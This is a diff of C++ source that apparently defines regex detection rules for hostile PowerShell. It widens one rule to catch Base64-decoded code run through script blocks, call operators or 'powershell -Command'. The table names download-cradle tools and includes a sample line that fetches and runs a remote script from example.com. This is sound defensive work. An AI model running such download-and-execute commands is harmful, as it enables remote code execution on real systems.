@@ -238,10 +238,12 @@ inline constexpr auto kHardRows = std::to_array<HardRow>({
     {R"(\[scriptblock\]::create\s*\([^\n]*\b(iwr|irm|invoke-webrequest|invoke-restmethod|curl|wget|net\.webclient|downloadstring)\b)",
      HardKind::Code, "& ([scriptblock]::Create((irm http://example.com/a.ps1)))",
      "& ([scriptblock]::Create('Get-Date'))"},
-    // Script text decoded from Base64, as -EncodedCommand gives it, in
-    // either order anywhere in the code (the text may pass through a
-    // variable on its way).
-    {R"(\bfrombase64(string|chararray)\b[\s\S]*(\[(system\.management\.automation\.)?scriptblock\]::create|\baddscript)\s*\(|(\[(system\.management\.automation\.)?scriptblock\]::create|\baddscript)\s*\([\s\S]*\bfrombase64(string|chararray)\b)",
+    // Script text or a command's name decoded from Base64, as
+    // -EncodedCommand gives it, in either order anywhere in the code (the
+    // text may pass through a variable on its way): made into a script
+    // block, called or dot-sourced by a name computed there ("& $name",
+    // ". (...)"), or given to PowerShell to run.
+    {R"(\bfrombase64(string|chararray)\b[\s\S]*((\[(system\.management\.automation\.)?scriptblock\]::create|\baddscript)\s*\(|(^|[\s;|({=])[&.]\s*[($]|\b(powershell|pwsh)(\.exe)?\b[^\n;|]*\s[-/]c(o(m(m(a(n(d)?)?)?)?)?)?\s+[($])|((\[(system\.management\.automation\.)?scriptblock\]::create|\baddscript)\s*\(|(^|[\s;|({=])[&.]\s*[($]|\b(powershell|pwsh)(\.exe)?\b[^\n;|]*\s[-/]c(o(m(m(a(n(d)?)?)?)?)?)?\s+[($])[\s\S]*\bfrombase64(string|chararray)\b)",
      HardKind::Code,
      "$s = "
      "[Text.Encoding]::Unicode.GetString([Convert]::FromBase64String('"
